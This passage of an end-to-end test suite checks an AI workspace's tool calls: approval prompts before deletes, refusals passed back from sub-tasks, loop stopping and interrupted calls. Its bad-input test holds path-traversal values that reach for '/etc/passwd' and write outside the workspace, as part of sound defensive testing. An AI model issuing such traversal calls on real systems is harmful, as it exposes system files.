    [...Object.values(await pageStoreArea(host, "conversations")), ...Object.values(await pageStoreArea(host, "settings"))].join("\n");

  /** What the page keeps once it holds `text`: the store writes within 50 ms of a change. */
  async function storedTextWith(text) {
    let stored = "";
    for (let i = 0; i < 50 && !stored.includes(text); i++) {
      if (i > 0) await new Promise((r) => setTimeout(r, 100));
      stored = await storedText();
    }
    assert.ok(stored.includes(text), `the store holds ${text}`);
    return stored;
  }

  it("saves a generated image into the workspace, says why the second could not be saved, and stores no Base64", async () => {
    vendor.images([{ b64_json: PNG_B64, revised_prompt: "一只橘猫" }, { revised_prompt: "第二只橘猫" }]);
    vendor.script("画两只猫", [
      { tool_calls: [toolCall("image_generate", { prompt: "一只橘猫", count: 2, save_path: "图/猫.png" })] },
      { content: "第一张在 `图/猫.png`,第二张模型没有给出图片。" },
    ]);
    await ask("画两只猫放到图文件夹");
    await approveEach(1);
    // Image generation is off for a new account: the tool asks to switch it on.
    await page.getByText("「图片生成」能力当前为关闭状态。").waitFor({ timeout: 30_000 });
    await page.getByRole("button", { name: "确定" }).click();
    await lastAnswer().getByText("第二张模型没有给出图片").waitFor({ timeout: 30_000 });
    const card = cardsOf("image_generate").last();
    assert.equal(await card.getAttribute("data-state"), "success");
    await card.getByText("图/猫.png", { exact: true }).waitFor();
    await card.getByText("一只橘猫", { exact: true }).last().waitFor();
    await card.getByText("image 既无 b64_json 也无 url,无法保存").waitFor();
    await page.waitForFunction(() => document.querySelector("[data-tool=image_generate] img")?.naturalWidth === 1, null, { timeout: 15_000 });
    // The editor holds the middle pane since the canvas opened: the folder shows in the tree.
    await page.locator('[role=treeitem][data-node-name="图"]').waitFor({ timeout: 15_000 });
    await shot("image");

    const saved = answerOf(lastRequestOf("画两只猫"), "image_generate");
    assert.deepEqual(saved.data.savedFiles.map((f) => [f.savedPath, f.error ?? null]), [
      ["图/猫.png", null],
      ["图/猫-2.png", "image 既无 b64_json 也无 url,无法保存"],
    ]);
    assert.doesNotMatch(JSON.stringify(lastRequestOf("画两只猫")), /iVBORw0KGgo/);
    const stored = await storedTextWith("第二张模型没有给出图片");
    assert.match(stored, /媒体数据已省略/);
    assert.doesNotMatch(stored, /iVBORw0KGgo/);
  });

  /** The names of every file and folder under a folder. */
  const namesUnder = (folder) =>
    readdirSync(folder, { recursive: true }).map((entry) => String(entry).split("/").pop());

  it("answers each bad call with a clear error, keeps the turn whole and touches nothing outside the workspace", async () => {
    const calls = [
      toolCall("fs_teleport", { path: "欢迎使用.md" }),
      toolCall("fs_read", '{"path": "欢迎使用.md"'),
      toolCall("fs_list", "[1, 2]"),
      toolCall("fs_read", { path: "../../../../etc/passwd" }),
      toolCall("fs_write", { path: "../越界.md", content: "不该写到空间外" }),
      toolCall("fs_read", { path: "没有这个文件.md" }),
    ];
    vendor.script("坏参数", [{ tool_calls: calls }, { content: "这些调用都没有成功。" }]);
    await ask("用坏参数试试这些工具");
    // The unknown tool, the two malformed argument lists and the write of a ".." name are answered without asking; the other two are asked for.
    await approveEach(2);
    await lastAnswer().getByText("这些调用都没有成功。").waitFor({ timeout: 30_000 });
    const answers = toolAnswers(lastRequestOf("坏参数"));
    const expected = [
      "未知工具: fs_teleport",
      /^工具参数不是合法的 JSON(\(第 \d+ 个字符附近有错\))?,未执行。请检查参数格式后重新调用。$/,
      "工具参数必须是 JSON 对象,收到的是数组,未执行。请按工具说明传对象参数。",
      "path 不能含 .. 或 . 段:../../../../etc/passwd",
      'path 里有名字 "..",未执行。"." 和 ".." 指当前和上一级文件夹,不能用作名字。',
      'path "没有这个文件.md" 不存在',
    ];
    for (const [i, call] of calls.entries()) {
      const answer = answers.get(call.id);
      assert.equal(answer.ok, false, call.function.name);
      if (typeof expected[i] === "string") assert.equal(answer.error, expected[i]);
      else assert.match(answer.error, expected[i]);
    }
    const turn = panel().getByTestId("assistant-message").filter({ has: page.locator('[data-tool="fs_teleport"]') });
    assert.equal(await turn.locator("[data-testid=tool-card]").count(), calls.length);
    assert.equal(await turn.locator('[data-testid=tool-card][data-state="error"]').count(), calls.length);
    await turn.getByText("未知工具: fs_teleport").first().waitFor();
    assert.equal(await panel().getByTestId("chat-error").count(), 0);
    await shot("bad-input");
    for (const folder of [dataHome]) assert.ok(!namesUnder(folder).includes("越界.md"), `越界.md written under ${folder}`);
    assert.ok(!existsSync(join(dataHome, "..", "越界.md")));

    // A stream that ends mid-answer ends the turn once, with what had arrived.
    vendor.script("说到一半", [{ content: "这句话只说到一半", closeEarly: true, delayMs: 40 }]);
    await ask("说到一半就断了会怎样");
    await panel().getByTestId("chat-error").getByText(/vendor connection closed unexpectedly/).waitFor({ timeout: 30_000 });
    await lastAnswer().getByText("这句话只说到一半").waitFor();
    // The send button is back once the turn has ended; only then is the answer no longer streaming.
    await panel().getByRole("button", { name: "发送消息" }).waitFor();
    assert.equal(await lastAnswer().getAttribute("data-streaming"), "false");
    await shot("stream-closed");
  });

  it("runs 100 calls of one turn, one reading a 10 MB file, and sends and keeps only the file's start", async () => {
    const folder = temp.make("kw-e2e-agent-big-");
    const big = join(folder, "大日志.log");
    // 10 MB: just under the largest text the native side reads.
    writeFileSync(big, "日志行 0123456789 abcdefghij\n".repeat(312_500));
    assert.equal(statSync(big).size, 10_000_000);
    await page.evaluate(
      ([workspaceId, path]) => window.__kestrel.invoke("import_files_from_paths", { workspaceId, parentId: null, paths: [path], relativePaths: null }),
      [await workspaceId(), big],
    );
    // Each call's arguments differ, so the repeat guard stays out of it.
    const calls = [
      toolCall("fs_read", { path: "大日志.log" }),
      ...Array.from({ length: 99 }, (_, i) => toolCall("fs_read", { path: "欢迎使用.md", limit: i + 1 })),
    ];
    vendor.script("一百次调用", [{ tool_calls: calls }, { content: "一百次读取都做完了。" }]);
    await ask("一百次调用:读大日志和欢迎文档");
    await approveQuickly(calls.length);
    await lastAnswer().getByText("一百次读取都做完了。").waitFor({ timeout: 60_000 });
    assert.equal(await panel().getByTestId("chat-error").count(), 0);
    const turn = panel().getByTestId("assistant-message").filter({ has: page.locator("[data-testid=tool-card]") }).last();
    assert.equal(await turn.locator('[data-testid=tool-card][data-tool="fs_read"][data-state="success"]').count(), calls.length);

    // The newest results go as they are; the budget may blank older ones, the big read's among them.
    const request = lastRequestOf("一百次调用");
    const answers = toolAnswers(request);
    for (const call of calls) {
      assert.ok(answers.has(call.id), `${call.id} answered`);
      assert.ok(answers.get(call.id) === null || answers.get(call.id).ok === true, call.function.arguments);
    }
    assert.ok(JSON.stringify(request).length < 1_000_000, "the request carries no more than the file's start");
    const stored = await storedTextWith("一百次读取都做完了");
    // The big read answered with its first page of lines, kept as it was sent.
    assert.match(stored, /大日志\.log\\+",\\+"totalLines\\+":312501,\\+"startLine\\+":1,\\+"endLine\\+":500,/);
    assert.ok(stored.length < 5_000_000, `the store keeps the file's start, not the whole file (${stored.length} characters)`);
    await shot("hundred-calls");
  });

  it("stops a model that repeats one call and says which tool", async () => {
    vendor.script("找找那份合同", [{ tool_calls: [toolCall("fs_search", { query: "不存在的合同" })] }]);
    await ask("找找那份合同");
    const banner = panel().getByTestId("chat-error").getByText("AI 反复调用「fs_search」陷入死循环,已自动中止。建议换一种问法或关闭工具自动审批。");
    // A question sent from the end is followed: its call's card comes into view, with no notice of a
    // waiting call. Read back up the long conversation: the notice shows over the list and leaves its
    // height alone (in the flow it moved every bubble of a list held at its end, the card under the
    // pointer among them); back at the end the card is in view and the notice goes.
    const list = panel().getByTestId("message-list");
    const bar = panel().getByTestId("pending-bar");
    await panel().locator('[data-testid=tool-card][data-state="pending"]').first().waitFor({ timeout: 30_000 });
    await bar.waitFor({ state: "hidden" });
    const height = await list.evaluate((el) => el.clientHeight);
    await list.evaluate((el) => el.scrollTo({ top: 0 }));
    await bar.getByText("⏸️ 等待审批 · 1 个工具调用").waitFor({ timeout: 15_000 });
    assert.equal(await list.evaluate((el) => el.clientHeight), height, "the notice leaves the list's height alone");
    await shot("pending-bar");
    await panel().getByRole("button", { name: "滚动到最新消息" }).click();
    await bar.waitFor({ state: "hidden", timeout: 15_000 });
    // Three calls, the loop's nudge, three more: each one asked for.
    await approveEach(6);
    await banner.waitFor({ timeout: 30_000 });
    await shot("repeat-loop");
  });

  // A workspace of its own, whose conversation names no approval mode, as every new one.
  describe("in a new workspace", () => {
    let ws;
    const OPENAI_VENDOR_ID = "vendor-e2e-openai";
    const OPENAI_MODEL = "e2e-openai-model";
    const fileItem = (name) => page.locator(`[data-item-id][data-node-name="${name}"]`).first();
    const invoke = (cmd, args) => page.evaluate(([cmd, args]) => window.__kestrel.invoke(cmd, args), [cmd, args]);
    const importText = (name, text) =>
      invoke("import_resources", {
        params: {
          workspaceId: ws,
          parentId: null,
          files: [{ fileName: name, mimeType: null, size: 0, relativePath: null, bytes: [...new TextEncoder().encode(text)] }],
        },
      });

    const rootNames = async () =>
      (await invoke("list_resource_children", { workspaceId: ws, parentId: null, limit: 1000, cursor: null, searchQuery: null })).items.map((n) => n.name);

    async function openWorkspace() {
      await page.getByTestId(`tree-workspace-${ws}`).click();
      await page.waitForFunction((id) => document.querySelector("[data-testid=main-view]")?.getAttribute("data-active-workspace") === id, ws);
    }

    before(async () => {
      ({ id: ws } = await invoke("create_workspace", { params: { name: "新空间", type: "personal", icon: "folder", locked: false } }));
      await importText("合同草稿.md", "甲方与乙方的合同草稿。\n");
      await importText("写作.md", "开头。\n");
      // The same scripted vendor as an OpenAI-type one, whose gateway takes 1 MB bodies; its key is kept for the session.
      const vendorsKey = profileKey("torva.aiVendors.v2");
      const vendors = JSON.parse(await readPageSetting(host, vendorsKey));
      vendors.push({
        id: OPENAI_VENDOR_ID,
        vendorType: "openai",
        label: "测试 OpenAI",
        baseUrl: `${vendor.base}/v1`,
        enabled: true,
        models: [{ id: OPENAI_MODEL, category: "chat", capabilities: ["chat", "tool-calling"], enabled: true }],
        createdAt: "2026-01-01T00:00:00.000Z",
        updatedAt: "2026-01-01T00:00:00.000Z",
      });
      await writePageSettings(host, { [vendorsKey]: JSON.stringify(vendors) });
      await invokeServe(host, "secret_set", { key: `ai-vendor-key.user-${userId}.${OPENAI_VENDOR_ID}`, value: "sk-e2e-openai-0123456789" });
      await reload();
      await openWorkspace();
      await fileItem("合同草稿.md").waitFor({ timeout: 30_000 });
    });

    it("runs a search unasked but asks before a delete, and after the refusal gives the answer without pushing on", async () => {
      vendor.script("整理一下合同草稿", [
        { tool_calls: [toolCall("fs_search", { query: "合同草稿" })] },
        { tool_calls: [toolCall("fs_delete", { paths: ["合同草稿.md"] })] },
        { content: "好的，我没有删除合同。" },
      ]);
      await ask("整理一下合同草稿");
      const card = panel().locator('[data-testid=tool-card][data-state="pending"]');
      await card.waitFor({ timeout: 30_000 });
      assert.equal(await card.getAttribute("data-tool"), "fs_delete");
      assert.equal(await cardsOf("fs_search").last().getAttribute("data-state"), "success");
      await shot("approval-delete");
      await card.getByRole("button", { name: "✕ 拒绝" }).click();
      await lastAnswer().getByText("好的，我没有删除合同。").waitFor({ timeout: 30_000 });
      await panel().getByRole("button", { name: "发送消息" }).waitFor({ timeout: 30_000 });
      const turn = vendor.seen.filter((body) => body.messages.some((m) => m.role === "user" && m.content === "整理一下合同草稿"));
      assert.equal(turn.length, 3, "no fourth request: the refusal is not followed by a push to go ahead");
      assert.ok(!turn.some((body) => body.messages.some((m) => m.role === "user" && String(m.content).startsWith("请立即开始执行"))));
      await fileItem("合同草稿.md").waitFor();
    });

    it("asks before a sub-task, whose model is then refused a delete, and tells the parent what was refused", async () => {
      await importText("留着.md", "别删我。\n");
      const goal = "看看根目录有哪些文件并汇报";
      vendor.script(goal, [
        { tool_calls: [toolCall("fs_list", { path: "" }), toolCall("fs_delete", { paths: ["留着.md"] })] },
        { content: "根目录有 留着.md 等文件;删除没有执行。" },
      ]);
      vendor.script("派个子任务", [
        { tool_calls: [toolCall("delegate_task", { tasks: [{ goal }] })] },
        { content: "子任务看过了根目录,删除要你确认。" },
      ]);
      const deleteCards = await cardsOf("fs_delete").count();
      await ask("派个子任务,看看根目录");
      const card = panel().locator('[data-testid=tool-card][data-state="pending"]');
      await card.waitFor({ timeout: 30_000 });
      assert.equal(await card.getAttribute("data-tool"), "delegate_task");
      await card.getByRole("button", { name: "✓ 允许执行" }).click();
      await lastAnswer().getByText("子任务看过了根目录,删除要你确认。").waitFor({ timeout: 30_000 });
      assert.equal(await cardsOf("fs_delete").count(), deleteCards, "the sub-task's delete showed no card and ran no call");
      assert.ok((await rootNames()).includes("留着.md"), "the file is still in the workspace");

      const sub = vendor.seen.filter((body) => body.messages.some((m) => m.role === "user" && m.content === goal)).pop();
      const refusal = JSON.parse(sub.messages.filter((m) => m.role === "tool").pop().content);
      assert.equal(refusal.ok, false);
      assert.match(refusal.error, /^fs_delete 会改动用户的文件或设置,需要用户确认/);
      const answer = answerOf(lastRequestOf("派个子任务"), "delegate_task");
      assert.equal(answer.ok, true);
      const [result] = answer.data.results;
      assert.deepEqual(result.refused, [{ tool: "fs_delete", arguments: JSON.stringify({ paths: ["留着.md"] }) }]);
      assert.match(result.refusedNote, /^子任务 #0 想调用 fs_delete,/);
      await shot("delegate-refused");
    });

    it("ends a card left waiting by a reload as interrupted, and tells the model its calls did not run", async () => {
      await importText("草稿乙.md", "乙稿。\n");
      vendor.script("删掉草稿乙", [
        { tool_calls: [toolCall("fs_delete", { paths: ["草稿乙.md"] }), toolCall("fs_rename", { path: "草稿乙.md", new_name: "草稿丙.md" })] },
        { content: "不该走到这一步。" },
      ]);
      await ask("删掉草稿乙,再改个名");
      const pending = panel().locator('[data-testid=tool-card][data-state="pending"]');
      await pending.waitFor({ timeout: 30_000 });
      assert.equal(await pending.getAttribute("data-tool"), "fs_delete");
      // The rename has been neither asked nor run: it waits its turn.
      const queued = cardsOf("fs_rename").last();
      assert.equal(await queued.getAttribute("data-state"), "waiting");
      await queued.getByText("(等待中)").waitFor();
      await shot("waiting");

      await reload();
      await openWorkspace();
      for (const tool of ["fs_delete", "fs_rename"]) {
        const card = cardsOf(tool).last();
        await card.getByText("(已中断)").waitFor({ timeout: 30_000 });
        assert.equal(await card.getAttribute("data-state"), "interrupted");
      }
      assert.equal(await panel().getByRole("button", { name: "✓ 允许执行" }).count(), 0, "no buttons left that do nothing");
      await cardsOf("fs_delete").last().getByText("页面关闭或刷新时,此调用还在等待审批或排队,没有执行。").waitFor();
      await shot("interrupted");

      vendor.script("刚才那件事", [{ content: "删除和改名都没有执行。" }]);
      await ask("刚才那件事怎么样了");
      await lastAnswer().getByText("删除和改名都没有执行。").waitFor({ timeout: 30_000 });
      const notRun = { ok: false, error: "页面关闭或刷新时,此调用还在等待审批或排队,没有执行。" };
      const sent = lastRequestOf("刚才那件事");
      assert.deepEqual(answerOf(sent, "fs_delete"), notRun);
      assert.deepEqual(answerOf(sent, "fs_rename"), notRun);
      // Later turns leave the ended cards as they are.
      assert.equal(await cardsOf("fs_delete").last().getAttribute("data-state"), "interrupted");
      const names = await rootNames();
      assert.ok(names.includes("草稿乙.md") && !names.includes("草稿丙.md"), names.join(", "));
    });

    it("writes only the new answer into the open document on a later turn, with a model slower than the redraw", async () => {
      vendor.script("先随便聊聊", [{ content: "旧的回答内容很长很长很长" }]);
      await ask("先随便聊聊");
      await lastAnswer().getByText("旧的回答内容很长很长很长").waitFor({ timeout: 30_000 });
      await fileItem("写作.md").dblclick();
      await page.locator(".ProseMirror").waitFor({ timeout: 30_000 });
      await panel().getByRole("button", { name: "写入文档" }).click();
      // The model starts answering well after the panel's first redraw of the turn.
      vendor.script("写一句新的", [() => ({ content: "新的一句。", hold: new Promise((resolve) => setTimeout(resolve, 400)) })]);
      await ask("写一句新的");
      await panel().getByText("AI 已写入文档，请审阅修订内容").waitFor({ timeout: 30_000 });
      const text = await page.locator(".ProseMirror").textContent();
      assert.ok(text.includes("新的一句。"), text);
      assert.ok(!text.includes("旧的回答"), text);
      await panel().getByRole("button", { name: "全部拒绝" }).click();
      await page.getByRole("button", { name: "关闭 (Esc)" }).click();
    });

    it("answers a short message after a very large tool call, which no longer blocks the conversation", async () => {
      await page.getByTestId("model-picker").click();
      await page.getByTestId("model-picker-panel").getByText(OPENAI_MODEL).click();
      const big = "大".repeat(400_000);
      vendor.script("写个大文件", [{ tool_calls: [toolCall("fs_write", { path: "大文件.md", content: big })] }, { content: "写好了。" }]);
      await ask("写个大文件");
      const card = panel().locator('[data-testid=tool-card][data-state="pending"]');
      await card.waitFor({ timeout: 30_000 });
      // The card shows a bounded preview of the arguments, not the whole text.
      const shown = await card.locator("pre").first().textContent();
      assert.ok(shown.length < 25_000, `the card lays out ${shown.length} characters`);
      assert.match(shown, /…\(共 400000 字符\)/);
      await shot("bounded-preview");
      await card.getByRole("button", { name: "✓ 允许执行" }).click();
      await panel().getByRole("button", { name: "发送消息" }).waitFor({ timeout: 60_000 });
      vendor.script("你好呀", [{ content: "在的,有什么要做的?" }]);
      await ask("你好呀,还在吗");
      await lastAnswer().getByText("在的,有什么要做的?").waitFor({ timeout: 30_000 });
      const sent = lastRequestOf("你好呀");
      assert.ok(JSON.stringify(sent).length < 1_000_000, "the old call went out shortened");
      await fileItem("大文件.md").waitFor({ timeout: 30_000 });
    });

    it("records a call approved in one page as run, in the other page too and after a reload", async () => {
      await importText("注意.txt", "注意事项。\n");
      vendor.script("删掉注意", [{ tool_calls: [toolCall("fs_delete", { paths: ["注意.txt"] })] }, { content: "注意.txt 已删除。" }]);
      await ask("删掉注意.txt");
      const pendingHere = panel().locator('[data-testid=tool-card][data-state="pending"][data-tool="fs_delete"]');
      await pendingHere.waitFor({ timeout: 30_000 });

      // A second tab of the same program, on the same conversation, while the card waits in the first.
      const other = await context.newPage();
      const otherErrors = [];
      other.on("pageerror", (error) => otherErrors.push(String(error)));
      try {
        await other.goto(host.address);
        await other.getByTestId("main-view").waitFor({ timeout: 90_000 });
        await other.getByTestId(`tree-workspace-${ws}`).click();
        const otherPanel = other.getByTestId("ai-chat-panel");
        const otherCard = otherPanel.locator('[data-testid=tool-card][data-tool="fs_delete"]').last();
        await otherCard.waitFor({ timeout: 30_000 });
        // It neither ends the call nor runs a turn of its own in the conversation.
        const input = otherPanel.getByTestId("chat-input");
        await input.fill("在吗");
        await input.press("Enter");
        await otherPanel.getByTestId("chat-error").getByText("这个对话正在另一个窗口中进行,请在那里继续,或等它结束后再发送。").waitFor({ timeout: 15_000 });
        assert.equal(await input.inputValue(), "在吗");
        await input.fill("");
        // The card says where it is asked, with no buttons that would do nothing here.
        assert.equal(await otherCard.getAttribute("data-state"), "pending");
        await otherCard.getByText("另一个窗口正在等待你审批这个调用,请在那里允许或拒绝。").waitFor();
        assert.equal(await otherCard.getByRole("button", { name: "✓ 允许执行" }).count(), 0);
        await other.screenshot({ path: join(artifacts, "agent-other-page-waiting.png") });

        await pendingHere.getByRole("button", { name: "✓ 允许执行" }).click();
        await lastAnswer().getByText("注意.txt 已删除。").waitFor({ timeout: 30_000 });
        await otherPanel.locator('[data-testid=tool-card][data-tool="fs_delete"][data-state="success"]').last().waitFor({ timeout: 30_000 });
        assert.ok(!(await rootNames()).includes("注意.txt"));

        vendor.script("刚才删了吗", [{ content: "删了。" }]);
        await ask("刚才删了吗", other);
        await otherPanel.getByTestId("assistant-message").last().getByText("删了。").waitFor({ timeout: 30_000 });
        assert.equal(answerOf(lastRequestOf("刚才删了吗"), "fs_delete").ok, true, "the model is told the call ran");
        // The first page shows the answer once the other page's run has written it.
        await panel().getByText("删了。").waitFor({ timeout: 30_000 });

        await other.reload();
        await other.getByTestId("main-view").waitFor({ timeout: 90_000 });
        await other.getByTestId(`tree-workspace-${ws}`).click();
        await otherPanel.getByText("删了。").waitFor({ timeout: 30_000 });
        assert.equal(await otherPanel.locator('[data-testid=tool-card][data-tool="fs_delete"]').last().getAttribute("data-state"), "success");
        assert.deepEqual(otherErrors, []);
      } catch (failure) {
        // What each page showed as it failed: a refused run says so in the chat's error line.
        await other.screenshot({ path: join(artifacts, "agent-other-page-failed.png") }).catch(() => undefined);
        await shot("first-page-failed").catch(() => undefined);
        await other.close();
        // The first page's run may still wait on its card: stopped, it leaves the next case a free conversation.
        const stopRun = panel().getByRole("button", { name: "中止生成" });
        if ((await stopRun.count()) > 0) await stopRun.click().catch(() => undefined);
        throw failure;
      }
      await reload();
      await openWorkspace();
      await panel().getByText("删了。").waitFor({ timeout: 30_000 });
      assert.equal(await cardsOf("fs_delete").last().getAttribute("data-state"), "success");

      // A page that goes away while its card waits: the other ends the call as not run.
      await importText("留言.txt", "留言。\n");
      vendor.script("删掉留言", [{ tool_calls: [toolCall("fs_delete", { paths: ["留言.txt"] })] }, { content: "不该走到这一步。" }]);
      await ask("删掉留言.txt", other);
      await other.getByTestId("ai-chat-panel").locator('[data-testid=tool-card][data-state="pending"]').waitFor({ timeout: 30_000 });
      const mirrored = cardsOf("fs_delete").last();
      await mirrored.getByText("另一个窗口正在等待你审批这个调用,请在那里允许或拒绝。").waitFor({ timeout: 30_000 });
      await other.close();
      await mirrored.getByText("页面关闭或刷新时,此调用还在等待审批或排队,没有执行。").waitFor({ timeout: 30_000 });
      assert.equal(await mirrored.getAttribute("data-state"), "interrupted");
      assert.ok((await rootNames()).includes("留言.txt"));
    });

    it("tells a page in another browser that the conversation runs elsewhere", async () => {
      await importText("别处.txt", "别处。\n");
      vendor.script("删掉别处", [{ tool_calls: [toolCall("fs_delete", { paths: ["别处.txt"] })] }, { content: "别处.txt 已删除。" }]);
      await ask("删掉别处.txt");
      const pendingHere = panel().locator('[data-testid=tool-card][data-state="pending"][data-tool="fs_delete"]');
      await pendingHere.waitFor({ timeout: 30_000 });

      // Another browser shares no lock with this one: only the program knows the run goes on.
      const otherBrowser = await launchChromium(temp.make("kw-e2e-agent-other-browser-"), { viewport: { width: 1280, height: 860 } });
      try {
        const other = otherBrowser.pages()[0] ?? (await otherBrowser.newPage());
        await other.goto(host.address);
        await other.getByTestId("main-view").waitFor({ timeout: 90_000 });
        await other.getByTestId(`tree-workspace-${ws}`).click();
        const otherPanel = other.getByTestId("ai-chat-panel");
        await otherPanel.locator('[data-testid=tool-card][data-tool="fs_delete"]').last().waitFor({ timeout: 30_000 });
        const input = otherPanel.getByTestId("chat-input");
        await input.fill("别处那边在吗");
        await input.press("Enter");
        await otherPanel.getByTestId("chat-error").getByText("这个对话正在另一个窗口中进行,请在那里继续,或等它结束后再发送。").waitFor({ timeout: 30_000 });
        assert.equal(await input.inputValue(), "别处那边在吗");
        await other.screenshot({ path: join(artifacts, "agent-other-browser-run-elsewhere.png") });
      } finally {
        await otherBrowser.close();
      }
      await pendingHere.getByRole("button", { name: "✓ 允许执行" }).click();
      await lastAnswer().getByText("别处.txt 已删除。").waitFor({ timeout: 30_000 });
      const sentFromThere = vendor.seen.some((body) => body.messages.some((m) => m.role === "user" && typeof m.content === "string" && m.content.includes("别处那边在吗")));
      assert.equal(sentFromThere, false, "the other browser sent nothing to the model");
    });

    it("says a key lost at restart before sending and opens the wizard on its vendor", async () => {
      // A restart without a keyring: the vendor stays set up, its key is gone.
      await invoke("secret_delete", { key: `ai-vendor-key.user-${userId}.${OPENAI_VENDOR_ID}` });
      await reload();
      await openWorkspace();
      await panel().getByTestId("key-missing").waitFor({ timeout: 30_000 });
      const input = panel().getByTestId("chat-input");
      await input.fill("再总结一下");
      await input.press("Enter");
      await panel().getByTestId("chat-error").getByText("「测试 OpenAI」的 API Key 未设置").waitFor({ timeout: 15_000 });
      await page.getByTestId("ai-wizard").getByTestId("vendor-key").waitFor();
      assert.equal(await input.inputValue(), "再总结一下");
      await shot("key-missing-wizard");
      await page.keyboard.press("Escape");
      await page.getByTestId("ai-wizard").waitFor({ state: "detached" });
      await shot("key-missing");
    });
  });
});
